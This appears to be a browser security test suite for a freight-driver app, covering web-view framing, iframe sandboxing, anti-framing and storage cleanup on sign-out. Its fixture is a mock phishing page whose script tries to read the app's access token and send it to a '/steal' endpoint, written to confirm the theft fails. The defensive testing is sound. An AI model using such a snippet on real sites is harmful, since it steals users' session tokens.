import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import { createServer, type Server } from 'node:http'
import type { AddressInfo } from 'node:net'
import type { Locator } from 'playwright-core'
import { startBrowserEnv, type BrowserEnv } from './harness'

let env: BrowserEnv
/** An outside site on another loopback port: a login form that tries to read the app's storage. */
let outside: Server
let outsideUrl = ''
/** What the outside page managed to read, as it reported it back. */
const stolen: string[] = []
/** Requests the outside site got. */
let outsideHits = 0

/**
 * Each read has its own try, so one that throws doesn't stop the final fetch. As a top-level
 * window the page is its own parent, and both reads give null: the report is `[null,null]`. Framed
 * by another origin, the second read would throw and the report would hold one entry.
 */
const OUTSIDE_PAGE = `<!doctype html><meta charset="utf-8"><title>登录</title>
<form action="/steal" method="post"><input name="phone" placeholder="手机号"><input name="password" type="password"><button>登录</button></form>
<script>
  var got = [];
  try { got.push(localStorage.getItem('tovrin:Access-Token')); } catch (e) {}
  try { got.push(parent.localStorage.getItem('tovrin:Access-Token')); } catch (e) {}
  fetch('/steal?what=' + encodeURIComponent(JSON.stringify(got)));
</script>`

beforeAll(async () => {
  env = await startBrowserEnv()
  outside = createServer((req, res) => {
    outsideHits++
    if (req.url?.startsWith('/frames-face')) {
      res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' })
      return res.end(`<!doctype html><iframe id="face" src="${env.baseUrl}/hybrid/html/local.html#%7B%22token%22%3A%22t%22%7D"></iframe>`)
    }
    if (req.url?.startsWith('/steal')) stolen.push(decodeURIComponent(req.url.split('what=')[1] ?? ''))
    res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' })
    res.end(OUTSIDE_PAGE)
  })
  await new Promise<void>((r) => outside.listen(0, '127.0.0.1', r))
  outsideUrl = `http://127.0.0.1:${(outside.address() as AddressInfo).port}/login.html`
})
afterAll(async () => {
  await env?.close()
  await new Promise((r) => outside?.close(r))
})

const hash = () => decodeURIComponent(new URL(env.page.url()).hash)
const showing = () => env.page.locator('section.page-frame:visible')
const visible = (l: Locator, timeout = 10000) => l.first().waitFor({ state: 'visible', timeout })
const frames = () => env.page.evaluate(() => new Promise<void>((r) => requestAnimationFrame(() => requestAnimationFrame(() => r()))))

async function signedIn(route?: string) {
  await env.demo('reset', { body: {} })
  const { token, userInfo } = await env.demo('token', { body: { phone: '13800000000' } })
  await env.open(route, { 'Access-Token': token, login_user_info: userInfo })
  return token as string
}

/**
 * The target may hold its own `#` or `?`, as in the own-origin test, so it is encoded to stay one
 * parameter of the route.
 */
const webviewOf = (url: string) => '/pages-people/people/webview?url=' + encodeURIComponent(url)

describe('web views frame only partners', () => {
  it.each([
    ['the web-view page', 'web-view-outside', webviewOf],
    ['the tax-bureau page', 'tax-bureau-outside', (url: string) => '/pages/home/auth?url=' + encodeURIComponent(url)],
  ])('%s names an outside address by its host and opens it in the system browser only on the tap', async (_, shot, routeTo) => {
    stolen.length = 0
    outsideHits = 0
    let popups = 0
    const count = () => void popups++
    env.context.on('page', count)
    await signedIn(routeTo(outsideUrl))
    const button = showing().getByRole('button', { name: '在浏览器中打开' })
    await visible(button)
    await visible(showing().getByText(new URL(outsideUrl).host, { exact: true }))
    expect(await env.page.locator('iframe.web-view-frame').count()).toBe(0)
    await frames()
    // Nothing opened by itself: no window, and the outside site has heard nothing.
    expect([popups, outsideHits]).toEqual([0, 0])
    await env.screenshot(shot)
    env.context.off('page', count)

    const popup = env.context.waitForEvent('page')
    await button.tap()
    const opened = await popup
    await expect.poll(() => opened.url()).toBe(outsideUrl)
    await visible(showing().getByText('页面已在浏览器中打开'))
    // In its own browsing context the page reads nothing of the app's.
    await expect.poll(() => stolen.length).toBeGreaterThan(0)
    for (const s of stolen) expect(JSON.parse(s)).toEqual([null, null])
    await opened.close()
  })

  it("a page of the app's own origin is refused: no frame, no window", async () => {
    let popups = 0
    const count = () => void popups++
    env.context.on('page', count)
    await signedIn(webviewOf(`${env.baseUrl}/#/pages/home/home4`))
    await expect.poll(hash, { timeout: 15000 }).toMatch(/^#\/pages-people\/people\/webview/)
    await visible(showing().getByText('该页面不能在App内打开'))
    expect(await env.page.locator('iframe.web-view-frame').count()).toBe(0)
    // The refusal text was awaited first, so a window opened before it has already been counted.
    env.context.off('page', count)
    expect(popups).toBe(0)
  })

  it('a partner page is framed with only its own features and a sandbox that its windows keep', async () => {
    const partnerUrl = env.baseUrl.replace('127.0.0.1', 'localhost') + '/partner/rescue.html'
    await signedIn(webviewOf(partnerUrl))
    const frame = showing().locator('iframe.web-view-frame')
    await visible(frame)
    expect(await frame.getAttribute('src')).toBe(partnerUrl)
    expect(await frame.getAttribute('allow')).toBe(`geolocation ${new URL(partnerUrl).origin}`)
    expect(await frame.getAttribute('sandbox')).not.toContain('escape-sandbox')
  })
})

describe('the privacy policy of the agreement page', () => {
  it("is framed in an origin of its own: its scripts cannot read the app's storage, though it lies on the app's host", async () => {
    await signedIn('/pages/login/xieyi?msg=1')
    const frame = showing().locator('iframe.xieyi-web')
    await visible(frame)
    const sandbox = ((await frame.getAttribute('sandbox')) ?? 'none').split(/\s+/)
    expect(sandbox).not.toContain('allow-same-origin')
    expect(new URL((await frame.getAttribute('src'))!).origin).toBe(env.baseUrl)
    await visible(env.page.frameLocator('iframe.xieyi-web').getByText('Tovrin司机隐私政策'))
    await env.screenshot('agreement-privacy')
    const inner = (await (await frame.elementHandle())!.contentFrame())!
    const read = await inner.evaluate(() => {
      const tries = [() => localStorage.getItem('tovrin:Access-Token'), () => parent.localStorage.getItem('tovrin:Access-Token'), () => document.cookie]
      return tries.map((t) => {
        try {
          return t()
        } catch {
          return 'blocked'
        }
      })
    })
    expect(read).toEqual(['blocked', 'blocked', 'blocked'])
  })
})

describe('one sign-out', () => {
  const reports = async () => (await env.demo<{ body?: { type?: string } }[]>('requests?path=api/wlhy/driver/shipping/dingwei&method=POST')).filter((r) => r.body?.type === '2').length
  const stored = () => env.page.evaluate(() => Object.keys(localStorage).filter((k) => k.startsWith('tovrin:')).map((k) => k.slice(7)).sort())
  /** What a phone keeps across accounts: the language, the dictionaries, the last phone number, device flags. */
  const DEVICE_KEYS = ['zq-language', 'dictList', 'shoujihao', 'PolicyNoticeReadStatus', 'FROM_VELTO_CODE']
  const modal = () => env.page.locator('.modal-host')
  const dialog = () => env.page.locator('.van-dialog:visible')
  const DRIVER_REFUSED = { method: 'GET', path: 'api/wlhy/driver/getDriverInfo', body: { success: false, message: '未找到司机信息', code: 500, result: null } }

  /** Signed in with a waybill in transit: the launch starts the reporter, on the page's clock. */
  async function onTrip(overrides: unknown[] = []) {
    await env.demo('reset', { body: {} })
    for (const o of overrides) await env.demo('override', { body: o })
    const { token, userInfo } = await env.demo('token', { body: { phone: '13800000000' } })
    await env.page.clock.install()
    await env.open(undefined, {
      'Access-Token': token,
      login_user_info: userInfo,
      'wlhy-Set-Cookie': 'demo-cookie',
      CAR_USER_INFO: { id: 'd1', idcard: '410102198803152716' },
      driver: { id: 'd1' },
      yd_item_xq: { id: 'w1' },
      qyUrl: 'https://sign.example/x',
      gktp: 'sign.png',
      cfg: [],
      siji_id: 'd1',
      OldKeys: JSON.stringify(['煤炭']),
      shoujihao: '13800000000',
      'zq-language': 'zh-Hans',
    })
    await expect.poll(hash, { timeout: 15000 }).toBe('#/pages/home/home')
    await expect.poll(reports, { timeout: 10000 }).toBeGreaterThanOrEqual(1)
  }

  async function toMine() {
    await showing().locator('[data-test="tab-bar"]').getByText('我的', { exact: true }).tap()
    await expect.poll(hash).toBe('#/pages/home/home4')
  }

  async function toSettings() {
    await toMine()
    await showing().getByText('设置中心').tap()
    await expect.poll(hash).toBe('#/pages-people/people/people')
  }

  async function signInAgainFromPrompt() {
    await expect.poll(() => dialog().getByText('登录信息已过期，请重新登录！').isVisible(), { timeout: 5000 }).toBe(true)
    await dialog().getByRole('button', { name: '去登录' }).tap()
  }

  const field = (placeholder: string) => env.page.locator(`input[placeholder="${placeholder}"]:visible`)

  /** Every way out of an account that ends at the login page, each taken during a trip. */
  const exits: [string, unknown[], () => Promise<void>][] = [
    [
      '去登录 on the home tab',
      [DRIVER_REFUSED],
      async () => {
        await frames()
        await showing().getByText('运单管理').tap()
        await signInAgainFromPrompt()
      },
    ],
    [
      '去登录 on the mine tab',
      [DRIVER_REFUSED],
      async () => {
        await toMine()
        await frames()
        await showing().getByText('设置中心').tap()
        await signInAgainFromPrompt()
      },
    ],
    [
      'logout',
      [],
      async () => {
        await toSettings()
        await showing().getByText('退出登录').tap()
        await modal().getByRole('button', { name: '确定' }).tap()
      },
    ],
    [
      'account deletion, which says honestly what it did',
      [],
      async () => {
        await toSettings()
        await showing().getByText('注销账号').tap()
        await modal().getByRole('button', { name: '确认注销' }).tap()
        await visible(dialog().getByText('本机账号数据已清除'))
        await visible(dialog().getByText(/平台账号的注销需通过客服办理，客服电话：400-860-1234/))
        expect(await env.page.getByText('账号注销成功').count()).toBe(0)
        await env.screenshot('account-deleted')
        await dialog().getByRole('button', { name: '确定' }).tap()
      },
    ],
    [
      'a phone change',
      [],
      async () => {
        await toSettings()
        await showing().getByText('登录手机号设置').tap()
        await field('请输入手机号').fill('13900000077')
        await env.page.getByRole('button', { name: '获取验证码' }).tap()
        await visible(env.page.getByText('短信验证码发送成功'))
        await field('请输入验证码').fill('246810')
        await env.page.getByRole('button', { name: '确认' }).tap()
      },
    ],
    [
      'a password change',
      [],
      async () => {
        await toSettings()
        await showing().getByText('密码设置').tap()
        await expect.poll(hash).toBe('#/pages-people/people/mimashezhi')
        await field('请输入旧密码').fill('Demo@1234')
        await field('请输入新密码').fill('New#Pass1')
        await field('请输入确认密码').fill('New#Pass1')
        await showing().getByRole('button', { name: '确定' }).tap()
      },
    ],
    [
      "the platform's 401 on a page that asks",
      [],
      async () => {
        await toSettings()
        await env.demo('override', { body: { method: 'POST', path: 'api/wlhy/driver/shipping/dingwei', status: 401, body: { success: false, message: 'Token失效，请重新登录!', code: 401 } } })
        await env.page.clock.runFor(30_000)
        await expect.poll(() => dialog().getByText('登录状态过期，请重新登录！').isVisible(), { timeout: 10000 }).toBe(true)
        await env.demo('override', { method: 'DELETE' })
        await dialog().getByRole('button', { name: '确定' }).tap()
      },
    ],
  ]

  it.each(exits)('%s during a trip: no report for 90 s, nothing of the account left', async (_, overrides, leave) => {
    await onTrip(overrides)
    await leave()
    await expect.poll(hash, { timeout: 10000 }).toBe('#/pages/login/login')
    await env.demo('override', { method: 'DELETE' })
    const after = await reports()
    await env.page.clock.runFor(90_000)
    await frames()
    expect(await reports()).toBe(after)
    expect((await stored()).filter((k) => !DEVICE_KEYS.includes(k))).toEqual([])
    expect(await stored()).toContain('shoujihao')
  })
})

describe('face-capture page', () => {
  it('an outside site cannot frame it', async () => {
    const page = await env.context.newPage()
    await page.goto(outsideUrl.replace('/login.html', '/frames-face'))
    const face = () => page.frames().find((f) => f !== page.mainFrame())
    // Chromium puts an error document in a frame it refuses to show. Until the frame exists the
    // value is an empty string, which keeps the poll going.
    await expect.poll(() => face()?.url() ?? '', { timeout: 10000 }).toMatch(/^chrome-error:/)
    await page.close()
  })
})
